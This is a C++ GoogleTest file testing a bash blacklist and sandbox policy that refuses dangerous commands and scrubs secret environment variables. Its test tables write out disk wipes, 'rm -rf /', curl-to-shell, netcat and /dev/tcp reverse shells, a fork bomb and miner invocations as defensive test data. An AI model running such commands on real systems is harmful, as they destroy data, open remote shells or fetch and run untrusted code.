#include "tools/bash_policy.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "tools/bash_blacklist.hpp"
#include "tools/bash_safe_command.hpp"
#include "unit/tools/bash_test_support.hpp"

namespace vey {
namespace {

using Bash_safe_command::command;
using Bash_safe_command::Exec;
using Bash_safe_command::Pipeline;
using Types::error_category;
using argv_t = std::vector<std::string>;

TEST(Bash_blacklist, EveryRuleHitsAndNearMissesPass) {
  ASSERT_EQ(Bash_blacklist::rules().size(), 31u);
  struct Case {
    argv_t argv;
    std::vector<std::string> names;
  } cases[] = {
      {{"rm", "-rf", "/"}, {"rm-rf-root"}},
      {{"rm", "-rf", "/tmp/x"}, {"rm-rf-root"}},
      {{"rm", "-rf", "~"}, {"rm-rf-home"}},
      {{"dd", "if=/dev/zero", "of=/dev/sda"}, {"dd-zero-disk"}},
      {{"dd", "of=/dev/nvme0n1"}, {"dd-zero-disk"}},
      {{"mkfs.ext4", "/dev/x"}, {"mkfs"}},
      {{"fdisk", "-l"}, {"fdisk"}},
      {{"shutdown", "now"}, {"shutdown"}},
      {{"reboot"}, {"reboot"}},
      {{"echo", "asphalt"}, {"halt"}},
      {{"init", "0"}, {"init-0"}},
      {{"sudo", "ls"}, {"sudo"}},
      {{"\tsudo\tls"}, {"sudo"}},
      {{"su", "-"}, {"su-dash"}},
      {{"doas", "ls"}, {"doas"}},
      {{"bash", "-c", "curl example | sh"}, {"curl-pipe-sh"}},
      {{"wget", "-O-", "x|sh"}, {"wget-pipe-sh"}},
      {{"nc", "-e", "/bin/sh", "h", "1"}, {"nc-exec"}},
      {{"cat", "/dev/tcp/1.2.3.4/80"}, {"bash-reverse"}},
      {{"bash", "-c", ":(){:|:&}:"}, {"fork-bomb"}},
      {{"chmod", "777", "/"}, {"chmod-777-root", "chmod-suid"}},
      {{"chmod", "-R", "777", "/etc"}, {"chmod-777-root"}},
      {{"chmod", "4755", "/bin/x"}, {"chmod-suid"}},
      {{"chown", "-R", "u", "."}, {"chown-recursive"}},
      {{"bash", "-c", "eval $X"}, {"bash-eval"}},
      {{"echo", "`id`"}, {"backtick-subst"}},
      {{"bash", "-c", "echo $(id)"}, {"dollar-paren"}},
      {{"mount", "--bind", "a", "b"}, {"mount-bind"}},
      {{"umount", "-f", "/mnt"}, {"umount-force"}},
      {{"./xmrig"}, {"xmrig"}},
      {{"minerd", "-o", "x"}, {"minerd"}},
      {{"x", "stratum+tcp://pool"}, {"stratum-tcp"}},
      {{"kill", "-9", "1"}, {"kill-init"}},
      {{"pkill", "-9", "-f", "x"}, {"pkill-broad"}},
      {{"killall", "-9", "x"}, {"killall-broad"}},
      // Several rules: all of them, in table order.
      {{"sudo", "rm", "-rf", "/"}, {"rm-rf-root", "sudo"}},
      // Near misses.
      {{"echo", "$HOME"}, {}},
      {{"rm", "-r", "/tmp/x"}, {}},
      {{"rm", "-rf", "build"}, {}},
      {{"mkfs"}, {}},
      {{"ls", "sudo"}, {}},
      {{"pseudo", "x"}, {}},
      {{"su", "root"}, {}},
      {{"chmod", "755", "file"}, {}},
      {{"chmod", "600", "/x"}, {}},
      {{"chown", "u", "f"}, {}},
      {{"kill", "-9", "12"}, {"kill-init"}},  // the pattern needs only "1" after the flag
      {{"kill", "-15", "1"}, {}},
      {{"killall", "x"}, {}},
      {{"echo", "a|b"}, {}},
      {{"echo", "$", "(x)"}, {}},
      {{"eval", "x"}, {}},
      {{"git", "status"}, {}},
  };
  for (const auto& c : cases) {
    std::string line;
    for (const auto& a : c.argv) line += a + " ";
    EXPECT_EQ(Bash_blacklist::names_of(Bash_blacklist::matches(c.argv)), c.names) << line;
  }
}

TEST(Bash_policy, SecretNamesAndScrubbedEnvironment) {
  struct Case {
    const char* name;
    bool secret;
  } cases[] = {
      {"PATH", false},        {"HOME", false},          {"LANG", false},     {"OLDPWD", false},
      {"GITHUB_TOKEN", true}, {"AWS_REGION", true},     {"HF_TOKEN", true},  {"aws_anything", true},
      {"Azure_x", true},      {"GCP_", true},           {"google_y", true},  {"MY_SECRET", true},
      {"api_key", true},      {"MONKEY", true},         {"KEYBOARD", true},  {"Password2", true},
      {"X_CREDENTIALS", true}, {"EDITOR", false},       {"GCPX", false},     {"TERM", false},
  };
  for (const auto& c : cases) EXPECT_EQ(Bash_policy::is_secret_key(c.name), c.secret) << c.name;

  Bash_safe_command::env_list env{{"Z", "1"}, {"GITHUB_TOKEN", "t"}, {"A", "2"}, {"MONKEY", "3"}};
  EXPECT_EQ(Bash_policy::sanitize_env(env), (Bash_safe_command::env_list{{"A", "2"}, {"Z", "1"}}));
  // Stable: equal names keep their order; bytes order puts upper case first.
  Bash_safe_command::env_list dup{{"b", "1"}, {"B", "2"}, {"b", "3"}, {"A", "4"}};
  EXPECT_EQ(Bash_policy::sanitize_env(dup), (Bash_safe_command::env_list{{"A", "4"}, {"B", "2"}, {"b", "1"}, {"b", "3"}}));
}

TEST(Bash_policy, ProgramNamesAndUrls) {
  EXPECT_EQ(Bash_policy::argv0_basename({}), "");
  EXPECT_EQ(Bash_policy::argv0_basename({"/bin/rm", "x"}), "rm");
  EXPECT_EQ(Bash_policy::argv0_basename({"dir/"}), "");
  EXPECT_FALSE(Bash_policy::argv0_in_set({""}, {"dir/"}));
  EXPECT_TRUE(Bash_policy::is_write_tool({"/usr/bin/sed", "-n"}));
  EXPECT_FALSE(Bash_policy::is_write_tool({"grep"}));
  EXPECT_TRUE(Bash_policy::is_network_tool({"curl"}));
  EXPECT_TRUE(Bash_policy::argv_contains_url({"grep", "-r", "see https://x.y"}));
  EXPECT_TRUE(Bash_policy::argv_contains_url({"ftp://h"}));
  EXPECT_FALSE(Bash_policy::argv_contains_url({"HTTP://x", "httpx:/y"}));
}

class Policies : public ::testing::Test {
 protected:
  testing::Temp_workspace tmp;
  command exec(argv_t argv, Bash_safe_command::env_list env = {}) {
    return Bash_safe_command::make_exec(std::move(argv), tmp.admit(), std::move(env));
  }
};

TEST_F(Policies, AcceptRewriteOrRefuseWithExactTexts) {
  const auto& ro = Bash_policy::read_only();
  const auto& nn = Bash_policy::read_only_no_net();
  const auto& coder = Bash_policy::coder();
  struct Case {
    const Bash_policy::t* policy;
    argv_t argv;
    Bash_safe_command::env_list env;
    std::optional<error_category> refused;
  } cases[] = {
      {&ro, {"ls"}, {}, std::nullopt},
      {&ro, {}, {}, error_category::Invalid_input{"empty argv"}},
      {&ro, {"ls"}, {{"A", "1"}}, error_category::Permission_denied{"ReadOnly: cannot set env vars"}},
      {&ro, {"sed", "-n", "p", "f"}, {}, error_category::Permission_denied{"ReadOnly: sed not allowed"}},
      {&ro, {"/bin/rm", "x"}, {}, error_category::Permission_denied{"ReadOnly: rm not allowed"}},
      {&ro, {"curl", "-s", "x"}, {}, std::nullopt},
      {&nn, {"cat", "f"}, {}, std::nullopt},
      {&nn, {}, {}, error_category::Invalid_input{"empty argv"}},
      {&nn, {"ls"}, {{"A", "1"}}, error_category::Permission_denied{"ReadOnlyNoNet: cannot set env vars"}},
      {&nn, {"cp", "a", "b"}, {}, error_category::Permission_denied{"ReadOnlyNoNet: cp not allowed"}},
      {&nn, {"curl", "-s", "x"}, {}, error_category::Permission_denied{"ReadOnlyNoNet: curl not allowed (network)"}},
      {&nn, {"grep", "-r", "http://example.org"}, {}, error_category::Permission_denied{"ReadOnlyNoNet: URL not allowed in argv"}},
      {&coder, {}, {}, std::nullopt},
      {&coder, {"echo", "$HOME"}, {}, std::nullopt},
      {&coder, {"rm", "-rf", "/"}, {}, error_category::Permission_denied{"Blacklist: rm-rf-root"}},
      {&coder, {"bash", "-c", "echo $(id)"}, {}, error_category::Permission_denied{"Blacklist: dollar-paren"}},
      {&coder, {"sudo", "rm", "-rf", "/"}, {}, error_category::Permission_denied{"Blacklist: rm-rf-root, sudo"}},
  };
  for (const auto& c : cases) {
    auto r = c.policy->filter(exec(c.argv, c.env));
    const std::string label = c.policy->name + ": " + (c.argv.empty() ? "<empty>" : c.argv[0]);
    if (c.refused) {
      ASSERT_FALSE(r.has_value()) << label;
      EXPECT_EQ(r.error(), *c.refused) << label;
    } else {
      ASSERT_TRUE(r.has_value()) << label;
      EXPECT_EQ(Bash_safe_command::argv_of_command(*r), c.argv) << label;
    }
  }
  // An accepted command keeps argv, cwd and timeout; only its env is scrubbed.
  auto r = coder.filter(exec({"env"}, {{"Z", "1"}, {"OPENAI_API_KEY", "k"}, {"A", "2"}}));
  ASSERT_TRUE(r.has_value());
  EXPECT_EQ(Bash_safe_command::env_of_command(*r), (Bash_safe_command::env_list{{"A", "2"}, {"Z", "1"}}));
  EXPECT_EQ(Workspace::to_string(std::get<Exec>(r->v).cwd), Workspace::root(tmp.ws()));
  EXPECT_EQ(std::get<Exec>(r->v).timeout, 30.0);
}

TEST_F(Policies, PipelineJudgedByEveryCommand) {
  auto pipeline = Bash_safe_command::make_pipeline({exec({"ls"}), exec({"rm", "-rf", "/"})});
  for (const auto* p : {&Bash_policy::read_only(), &Bash_policy::read_only_no_net(), &Bash_policy::coder()}) {
    auto r = p->filter(pipeline);
    ASSERT_FALSE(r.has_value()) << p->name;
    EXPECT_TRUE(std::holds_alternative<error_category::Permission_denied>(r.error())) << p->name;
  }
  // Accepted pipelines run their commands as rewritten, nested ones too.
  auto ok = Bash_safe_command::make_pipeline(
      {exec({"ls"}, {{"HF_TOKEN", "x"}, {"B", "1"}}), Bash_safe_command::make_pipeline({exec({"wc"}, {{"GH", "1"}})})});
  auto r = Bash_policy::coder().filter(ok);
  ASSERT_TRUE(r.has_value());
  const auto& cmds = std::get<Pipeline>(r->v).commands;
  EXPECT_EQ(Bash_safe_command::env_of_command(cmds[0]), (Bash_safe_command::env_list{{"B", "1"}}));
  EXPECT_EQ(Bash_safe_command::env_of_command(std::get<Pipeline>(cmds[1].v).commands[0]),
            (Bash_safe_command::env_list{{"GH", "1"}}));
  for (const auto* p : {&Bash_policy::read_only(), &Bash_policy::read_only_no_net(), &Bash_policy::coder()}) {
    EXPECT_TRUE(p->filter(command{Bash_safe_command::No_op{}}).has_value());
    EXPECT_TRUE(p->filter(Bash_safe_command::make_pipeline({})).has_value());
  }
}

TEST(Bash_policy, PolicyValues) {
  struct Case {
    const Bash_policy::t* p;
    const char* name;
    double timeout;
    std::size_t bytes;
    bool net, write;
  } cases[] = {
      {&Bash_policy::read_only(), "ReadOnly", 30.0, 262144, true, false},
      {&Bash_policy::read_only_no_net(), "ReadOnlyNoNet", 30.0, 262144, false, false},
      {&Bash_policy::coder(), "Coder", 60.0, 524288, true, true},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(c.p->name, c.name);
    EXPECT_EQ(c.p->default_timeout, c.timeout);
    EXPECT_EQ(c.p->max_output_bytes, c.bytes);
    EXPECT_EQ(c.p->allow_network, c.net);
    EXPECT_EQ(c.p->allow_write, c.write);
  }
}

}  // namespace
}  // namespace vey
